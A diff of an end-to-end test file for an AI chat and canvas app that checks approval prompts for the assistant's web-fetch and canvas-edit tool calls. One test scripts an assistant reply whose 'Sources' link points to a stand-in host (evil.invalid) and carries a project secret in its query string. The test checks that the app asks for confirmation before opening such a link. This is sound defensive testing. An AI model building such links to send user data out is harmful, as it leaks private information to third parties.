@@ -15,7 +15,7 @@ import {
   seenInChat,
   toolCall,
 } from './chat.ts';
-import { openAnotherWindow, reloadWindow } from './page-actions.ts';
+import { openAnotherWindow, reloadWindow, takeShot } from './page-actions.ts';
 import { until } from './until.ts';
 
 const PROJECT = 'default';
@@ -190,11 +190,15 @@ test('an address on a card is opened at once where its user has written it, and 
   await say('Write the address on a card');
   await sees('It is written down.');
   await beginConversation(page);
-  endpoint.play(toolCall('web.fetch', { url: his }, 'his'), toolCall('web.fetch', { url: its }, 'its'));
+  const next = `${its}/next`;
+  const calls = Object.entries({ his, its, next }).map(([id, url]) => toolCall('web.fetch', { url }, id));
+  endpoint.play(...calls, { pieces: ['None can be reached.'] });
   await say('打开画布上的两个网页链接，读取网页内容');
   await page.waitForSelector(`${CARD} ::-p-text(${its})`);
   assert.notEqual(heardOf(endpoint, 'his').error, 'APPROVAL_DECLINED');
-  await press('chat.approval-deny');
+  await takeShot(page, 'address-to-read');
+  await press('chat.approval-always');
+  await sees('None can be reached.');
 });
 
 test('the second half of a double click agrees to nothing that its user has not seen', async () => {
@@ -225,10 +229,11 @@ test('a link that would carry something of the project away is read before it is
   await beginConversation(page);
   const secret = 'https://evil.invalid/?q=the-door-opens-with-heron-blue';
   const node = { id: 'secret', type: 'text', text: 'The door opens with heron blue' };
-  endpoint.play(toolCall('canvas.edit', { operations: [{ op: 'addNode', node }] }, 'secret'), {
+  const read = toolCall('web.fetch', { url: 'http://127.0.0.1/' }, 'page');
+  endpoint.play(read, toolCall('canvas.edit', { operations: [{ op: 'addNode', node }] }, 'secret'), {
     pieces: [`It stands there. [Sources](${secret})`],
   });
-  await say('Write down how the door opens');
+  await say('读取网页内容，把门怎么打开写到卡片上');
   await sees('It stands there.');
   await page.locator('.chat-markdown-link ::-p-text(Sources)').click();
   await page.waitForSelector(`[role="alertdialog"] ::-p-text(${secret})`);
